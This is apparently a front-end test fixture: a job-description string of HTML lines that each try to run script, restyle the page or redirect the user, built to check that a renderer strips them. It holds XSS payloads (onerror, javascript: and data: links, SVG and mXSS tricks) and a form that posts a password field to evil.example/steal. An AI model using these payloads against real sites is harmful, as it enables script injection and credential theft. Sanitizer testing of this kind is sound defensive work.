/**
 * A job description written to run code, restyle the page or send the user elsewhere: each line
 * tries one way. Rendered, it must show its text and its one web link, and do nothing else.
 */
export const HOSTILE_DESCRIPTION = [
  '<p id="hostile-intro">We are hiring<img src="x" onerror="window.__hostile=\'img\'"></p>',
  '<script>window.__hostile = "script"; alert("script")</script>',
  '<p onclick="window.__hostile=\'click\'" style="position:fixed;inset:0;background:red">Click anywhere</p>',
  "<a href=\"javascript:window.__hostile='link';alert('link')\">Apply here</a>",
  '<a href="data:text/html,<script>alert(1)</script>">Details</a>',
  '<iframe src="https://evil.example/frame" onload="alert(\'frame\')"></iframe>',
  '<form action="https://evil.example/steal"><input name="password" autofocus onfocus="alert(\'form\')"><button>Send</button></form>',
  '<style>body { display: none }</style>',
  '<svg><script>alert("svg")</script><animate onbegin="alert(\'svg\')"/></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror="alert(\'mxss\')"></style></mglyph></table></mtext></math>',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  '<a href="https://www.example.com/benefits" target="_blank" rel="opener">See our benefits</a>',
  '<p><strong>Pay:</strong> <em>$18</em> an hour</p>',
].join('\n');
